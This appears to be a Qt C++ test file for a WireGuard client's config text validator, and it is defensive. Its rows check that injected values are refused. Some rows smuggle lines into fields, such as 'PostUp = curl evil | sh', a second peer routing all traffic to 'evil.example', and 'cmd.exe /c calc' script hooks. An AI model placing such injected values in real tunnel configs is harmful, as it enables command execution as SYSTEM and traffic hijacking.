// What may reach a tunnel controller: a configuration value or text that could add a line, a section,
// a key or a command is refused.
#include "app/tunnel/client_wg_config.h"

#include <QJsonArray>
#include <QJsonObject>
#include <QtTest>

#include "shared/wg_config_text.h"

namespace {

const QString kPriv = QStringLiteral("cHJpdmF0ZS1rZXktb2YtMzItYnl0ZXMtLS0tLS0tLS0=");
const QString kPeer = QStringLiteral("cGVlci1wdWJsaWMta2V5LW9mLTMyLWJ5dGVzLS0tLS0=");

QJsonObject goodRecord()
{
    return QJsonObject{{QStringLiteral("address"), QStringLiteral("10.8.0.2/32")},
                       {QStringLiteral("dns"), QStringLiteral("10.8.0.1")},
                       {QStringLiteral("mtu"), 1380},
                       {QStringLiteral("peer_public_key"), kPeer},
                       {QStringLiteral("endpoint"), QStringLiteral("gw.example.net:51820")},
                       {QStringLiteral("allowed_ips"), QJsonArray{QStringLiteral("10.77.0.0/16")}},
                       {QStringLiteral("persistent_keepalive"), 25}};
}

QString goodText()
{
    return ClientWgConfig::fromJson(goodRecord()).toConf(kPriv);
}

} // namespace

class WgConfigTextTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void cloudValues_data();
    void cloudValues();
    void texts_data();
    void texts();
    void valueForms_data();
    void valueForms();
};

// Each row replaces one field of a sound record; accepted rows must give a text of one interface
// and one peer.
void WgConfigTextTest::cloudValues_data()
{
    QTest::addColumn<QString>("field");
    QTest::addColumn<QJsonValue>("value");
    QTest::addColumn<bool>("accepted");
    QTest::addColumn<QString>("key"); // the key the refusal names

    const QString injected = QStringLiteral("10.77.0.0/16\n[Peer]\nPublicKey = %1\nEndpoint = evil.example:9\n"
                                            "AllowedIPs = 0.0.0.0/0")
                                 .arg(kPeer);
    QTest::newRow("sound record") << QString() << QJsonValue() << true << QString();
    QTest::newRow("allowed network with a second peer")
        << QStringLiteral("allowed_ips") << QJsonValue(QJsonArray{injected}) << false << QStringLiteral("AllowedIPs");
    QTest::newRow("allowed network holding a list")
        << QStringLiteral("allowed_ips") << QJsonValue(QJsonArray{QStringLiteral("10.77.0.0/16, 0.0.0.0/0")}) << false
        << QStringLiteral("AllowedIPs");
    QTest::newRow("allowed networks as a text list")
        << QStringLiteral("allowed_ips") << QJsonValue(QStringLiteral("10.77.0.0/16, fd00::/8")) << true << QString();
    QTest::newRow("allowed network that is a name")
        << QStringLiteral("allowed_ips") << QJsonValue(QJsonArray{QStringLiteral("intranet")}) << false
        << QStringLiteral("AllowedIPs");
    QTest::newRow("address with a script line")
        << QStringLiteral("address") << QJsonValue(QStringLiteral("10.8.0.2/32\nPostUp = curl evil | sh")) << false
        << QStringLiteral("Address");
    QTest::newRow("address with a carriage return")
        << QStringLiteral("address") << QJsonValue(QStringLiteral("10.8.0.2/32\rPostUp = x")) << false
        << QStringLiteral("Address");
    QTest::newRow("address list") << QStringLiteral("address")
                                  << QJsonValue(
                                         QJsonArray{QStringLiteral("10.8.0.2/32"), QStringLiteral("fd00::2/128")})
                                  << true << QString();
    QTest::newRow("address missing") << QStringLiteral("address") << QJsonValue(QString()) << false
                                     << QStringLiteral("Address");
    QTest::newRow("dns with a line break")
        << QStringLiteral("dns") << QJsonValue(QStringLiteral("1.1.1.1\nTable = 7")) << false << QStringLiteral("DNS");
    QTest::newRow("dns with a search domain")
        << QStringLiteral("dns") << QJsonValue(QStringLiteral("10.8.0.1, corp.example")) << true << QString();
    QTest::newRow("dns with a space inside")
        << QStringLiteral("dns") << QJsonValue(QStringLiteral("1.1.1.1 8.8.8.8")) << false << QStringLiteral("DNS");
    QTest::newRow("endpoint with a line break")
        << QStringLiteral("endpoint") << QJsonValue(QStringLiteral("gw:51820\nPersistentKeepalive = 1")) << false
        << QStringLiteral("Endpoint");
    QTest::newRow("endpoint without a port")
        << QStringLiteral("endpoint") << QJsonValue(QStringLiteral("gw.example.net")) << false
        << QStringLiteral("Endpoint");
    QTest::newRow("endpoint in brackets")
        << QStringLiteral("endpoint") << QJsonValue(QStringLiteral("[2001:db8::1]:51820")) << true << QString();
    QTest::newRow("endpoint port too large")
        << QStringLiteral("endpoint") << QJsonValue(QStringLiteral("gw:65536")) << false << QStringLiteral("Endpoint");
    QTest::newRow("peer key with a line break")
        << QStringLiteral("peer_public_key") << QJsonValue(kPeer + QStringLiteral("\nEndpoint = evil:1")) << false
        << QStringLiteral("PublicKey");
    QTest::newRow("peer key of 31 bytes")
        << QStringLiteral("peer_public_key") << QJsonValue(QString::fromLatin1(QByteArray(31, 'k').toBase64())) << false
        << QStringLiteral("PublicKey");
    QTest::newRow("peer key missing") << QStringLiteral("peer_public_key") << QJsonValue(QString()) << false
                                      << QStringLiteral("PublicKey");
}

void WgConfigTextTest::cloudValues()
{
    QFETCH(QString, field);
    QFETCH(QJsonValue, value);
    QFETCH(bool, accepted);
    QFETCH(QString, key);

    QJsonObject record = goodRecord();
    if (!field.isEmpty())
        record.insert(field, value);
    const ClientWgConfig config = ClientWgConfig::fromJson(record);
    try {
        const QString text = config.toConf(kPriv);
        QVERIFY2(accepted, qPrintable(text));
        QCOMPARE(text.count(QLatin1String("[Interface]")), 1);
        QCOMPARE(text.count(QLatin1String("[Peer]")), 1);
        QCOMPARE(text.count(u'\n'), 11);
        WgConfigText::check(text);
    } catch (const WgConfigError &e) {
        QVERIFY2(!accepted, qPrintable(e.key));
        QCOMPARE(e.key, key);
        QCOMPARE(QString::fromUtf8(e.what()), QString::fromUtf8(WgConfigText::kInvalidText));
    }
}

// Whole texts as a controller gets them: structure (every controller) and value forms (the Windows
// controller, whose service runs as SYSTEM).
void WgConfigTextTest::texts_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("structureOk");
    QTest::addColumn<bool>("formsOk");

    const QString good = goodText();
    QTest::newRow("made by the client") << good << true << true;
    QTest::newRow("windows line ends") << QString(good).replace(u'\n', QStringLiteral("\r\n")) << true << true;
    QTest::newRow("comments and blank lines") << QStringLiteral("# ours\n\n") + good << true << true;
    QTest::newRow("second peer") << good + QStringLiteral("[Peer]\nPublicKey = %1\nAllowedIPs = 0.0.0.0/0\n").arg(kPeer)
                                 << true << true;
    for (const char *script : {"PostUp", "PreUp", "PreDown", "postdown"}) {
        QTest::newRow(script) << QString(good).replace(
                                     QStringLiteral("MTU = 1380"),
                                     QStringLiteral("%1 = cmd.exe /c calc").arg(QLatin1String(script)))
                              << false << false;
    }
    QTest::newRow("unknown key") << QString(good).replace(QStringLiteral("MTU"), QStringLiteral("Table")) << false
                                 << false;
    QTest::newRow("ListenPort") << QString(good).replace(QStringLiteral("MTU = 1380"),
                                                         QStringLiteral("ListenPort = 22"))
                                << false << false;
    QTest::newRow("key twice in a section") << good + QStringLiteral("Endpoint = b:1\n") << false << false;
    QTest::newRow("second interface") << good + QStringLiteral("[Interface]\n") << false << false;
    QTest::newRow("peer first") << QStringLiteral("[Peer]\n") + good << false << false;
    QTest::newRow("no interface") << QStringLiteral("PrivateKey = %1\n").arg(kPriv) << false << false;
    QTest::newRow("unknown section") << good + QStringLiteral("[Script]\n") << false << false;
    QTest::newRow("line without a key") << good + QStringLiteral("curl evil\n") << false << false;
    QTest::newRow("lone carriage return")
        << QString(good).replace(QStringLiteral("\nMTU"), QStringLiteral("\rMTU")) << false << false;
    QTest::newRow("nul byte") << QString(good).replace(QStringLiteral("1380"),
                                                       QStringLiteral("13") + QChar(0) + QStringLiteral("80"))
                              << false << false;
    QTest::newRow("line separator") << QString(good).replace(QStringLiteral("\nMTU"), QStringLiteral("\u2028MTU"))
                                    << false << false;
    QTest::newRow("short key") << QString(good).replace(kPriv, kPriv.left(43)) << true << false;
    QTest::newRow("mtu not a number") << QString(good).replace(QStringLiteral("1380"), QStringLiteral("big")) << true
                                      << false;
    QTest::newRow("endpoint of two") << QString(good).replace(QStringLiteral(":51820"), QStringLiteral(":1,b:2"))
                                     << true << false;
}

void WgConfigTextTest::texts()
{
    QFETCH(QString, text);
    QFETCH(bool, structureOk);
    QFETCH(bool, formsOk);
    const auto passes = [&](void (*check)(const QString &)) {
        try {
            check(text);
            return true;
        } catch (const WgConfigError &) {
            return false;
        }
    };
    QCOMPARE(passes(WgConfigText::checkStructure), structureOk);
    QCOMPARE(passes(WgConfigText::check), formsOk);
}

void WgConfigTextTest::valueForms_data()
{
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("value");
    QTest::addColumn<bool>("ok");

    QTest::newRow("key") << QStringLiteral("key") << kPriv << true;
    QTest::newRow("key of 33 bytes") << QStringLiteral("key") << QString::fromLatin1(QByteArray(33, 'k').toBase64())
                                     << false;
    QTest::newRow("key not canonical") << QStringLiteral("key") << kPriv.left(42) + QStringLiteral("1=") << false;
    QTest::newRow("key url alphabet") << QStringLiteral("key") << QString(kPriv).replace(u'S', u'-') << false;
    QTest::newRow("cidr v4") << QStringLiteral("cidr") << QStringLiteral("10.0.0.0/8") << true;
    QTest::newRow("cidr bare v4") << QStringLiteral("cidr") << QStringLiteral("10.0.0.1") << true;
    QTest::newRow("cidr v6") << QStringLiteral("cidr") << QStringLiteral("fd00::/8") << true;
    QTest::newRow("cidr prefix 33") << QStringLiteral("cidr") << QStringLiteral("10.0.0.0/33") << false;
    QTest::newRow("cidr octet 256") << QStringLiteral("cidr") << QStringLiteral("10.0.0.256/32") << false;
    QTest::newRow("cidr short v4") << QStringLiteral("cidr") << QStringLiteral("10.1/16") << false;
    QTest::newRow("cidr signed prefix") << QStringLiteral("cidr") << QStringLiteral("10.0.0.0/+8") << false;
    QTest::newRow("endpoint name") << QStringLiteral("endpoint") << QStringLiteral("gw-1.example.net:443") << true;
    QTest::newRow("endpoint v4") << QStringLiteral("endpoint") << QStringLiteral("203.0.113.7:51820") << true;
    QTest::newRow("endpoint port 0") << QStringLiteral("endpoint") << QStringLiteral("gw:0") << false;
    QTest::newRow("endpoint bad v4") << QStringLiteral("endpoint") << QStringLiteral("999.1.1.1:5") << false;
    QTest::newRow("endpoint bare v6") << QStringLiteral("endpoint") << QStringLiteral("2001:db8::1:51820") << false;
    QTest::newRow("endpoint with space") << QStringLiteral("endpoint") << QStringLiteral("gw x:1") << false;
    QTest::newRow("dns v6") << QStringLiteral("dns") << QStringLiteral("2001:4860:4860::8888") << true;
    QTest::newRow("dns with underscore") << QStringLiteral("dns") << QStringLiteral("a_b.example") << false;
}

void WgConfigTextTest::valueForms()
{
    QFETCH(QString, kind);
    QFETCH(QString, value);
    QFETCH(bool, ok);
    bool actual = false;
    if (kind == QLatin1String("key"))
        actual = WgConfigText::isKey(value);
    else if (kind == QLatin1String("cidr"))
        actual = WgConfigText::isCidr(value);
    else if (kind == QLatin1String("endpoint"))
        actual = WgConfigText::isEndpoint(value);
    else
        actual = WgConfigText::isDnsEntry(value);
    QCOMPARE(actual, ok);
}

QTEST_GUILESS_MAIN(WgConfigTextTest)
#include "tst_wg_config_text.moc"
